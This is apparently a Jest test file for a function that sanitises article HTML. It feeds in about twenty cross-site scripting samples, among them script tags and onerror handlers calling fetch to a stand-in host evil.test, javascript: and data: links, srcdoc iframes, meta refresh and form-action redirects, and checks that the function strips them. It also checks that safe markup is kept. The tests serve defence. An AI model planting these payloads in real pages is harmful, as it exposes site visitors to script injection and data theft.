import { sanitizeArticleHtml } from './sanitizeArticleHtml';

// Markup a platform editor or an intruder could put into an article, and what must not survive.
const HOSTILE: [string, string, RegExp][] = [
  ['a script element', 'Hi<script>fetch("https://evil.test/x")</script>', /script|evil\.test/i],
  ['a script with odd case and spacing', '<ScRiPt >alert(1)</sCrIpT >', /script|alert/i],
  ['an onerror attribute', '<img src="https://cdn.test/a.jpg" onerror="fetch(\'https://evil.test\')">', /onerror|evil/i],
  ['an onclick attribute', '<a href="https://ok.test" onclick="steal()">x</a>', /onclick|steal/i],
  ['an onload attribute on a frame', '<iframe src="https://video.test/e/1" onload="go()"></iframe>', /onload|go\(/i],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>', /javascript|href/i],
  ['a javascript: link with entities', '<a href="jav&#x61;script:alert(1)">x</a>', /script|alert|href/i],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD4=">x</a>', /data:|href/i],
  ['an iframe over http', '<iframe src="http://video.test/e/1"></iframe>', /iframe/i],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', /iframe|srcdoc|script/i],
  ['an https iframe carrying srcdoc', '<iframe src="https://video.test/e/1" srcdoc="<b>x</b>"></iframe>', /srcdoc/i],
  ['a refresh directive', '<meta http-equiv="refresh" content="0;url=https://evil.test">', /meta|refresh|evil/i],
  ['a base address', '<base href="https://evil.test/">', /base|evil/i],
  ['a form', '<form action="https://evil.test"><input name="p"><button>Go</button></form>', /form|input|button|evil/i],
  ['an object', '<object data="https://evil.test/x.swf"></object>', /object|evil/i],
  ['an embed', '<embed src="https://evil.test/x.swf">', /embed|evil/i],
  ['a style attribute reaching another host', '<p style="background:url(https://evil.test/b.png)">x</p>', /style|url\(|evil/i],
  ['a style element reaching another host', '<style>body{background:url(https://evil.test/b.png)}</style>', /style|url\(|evil/i],
  ['a link element', '<link rel="stylesheet" href="https://evil.test/s.css">', /link|evil/i],
  ['an svg with script', '<svg><script>alert(1)</script></svg>', /svg|script|alert/i],
];

describe('article markup sanitiser', () => {
  // Each row gives the case name, the markup and the forbidden pattern; only the name goes into
  // the test title.
  it.each(HOSTILE)('removes %s', (_case, markup, forbidden) => {
    // A pattern covers what could be left behind as well as the tag itself, such as the host of a
    // refused frame. The link written with an entity is decoded before its address is checked, so
    // the whole href goes while its text may stay.
    expect(sanitizeArticleHtml(markup)).not.toMatch(forbidden);
  });

  it('keeps text, pictures and https frames, and sends links to a window of their own', () => {
    const markup =
      '<h3>Derby</h3><p>A <b>big</b> <em>win</em></p><img src="https://cdn.test/a.jpg" alt="Goal">' +
      '<a href="https://club.test/news">More</a><iframe src="https://video.test/e/1" allowfullscreen></iframe>';
    const clean = sanitizeArticleHtml(markup);
    expect(clean).toContain('<h3>Derby</h3><p>A <b>big</b> <em>win</em></p>');
    expect(clean).toContain('<img src="https://cdn.test/a.jpg" alt="Goal">');
    // The input link has only an href; target and rel are written by the sanitiser along with the
    // checked address.
    expect(clean).toContain('<a href="https://club.test/news" target="_blank" rel="noopener noreferrer">More</a>');
    // The attribute without a value must stay without one, and the closing tag is kept because its
    // opening tag was.
    expect(clean).toContain('<iframe src="https://video.test/e/1" allowfullscreen></iframe>');
  });

  it.each([
    ['a web address', 'http://video.test/1?a=1&b="2"', 'before<a href="http://video.test/1?a=1&b=&quot;2&quot;" target="_blank" rel="noopener noreferrer">http://video.test/1?a=1&b="2"</a>after'],
    ['an address with markup in it', 'http://video.test/<b>x', 'before<a href="http://video.test/&lt;b&gt;x" target="_blank" rel="noopener noreferrer">http://video.test/&lt;b&gt;x</a>after'],
    ['no web address', 'javascript:alert(1)', 'beforeafter'],
  ])('puts a link in place of a frame refused for %s, or nothing, keeping the text around it', (_case, src, clean) => {
    expect(sanitizeArticleHtml(`before<iframe src='${src}'></iframe>after`)).toBe(clean);
  });

  it.each([undefined, null, 42, ''])('gives nothing for %p', (value) => {
    // Values that are not strings are turned away before the filter is built, so callers can pass
    // an absent field directly.
    expect(sanitizeArticleHtml(value)).toBe('');
  });
});
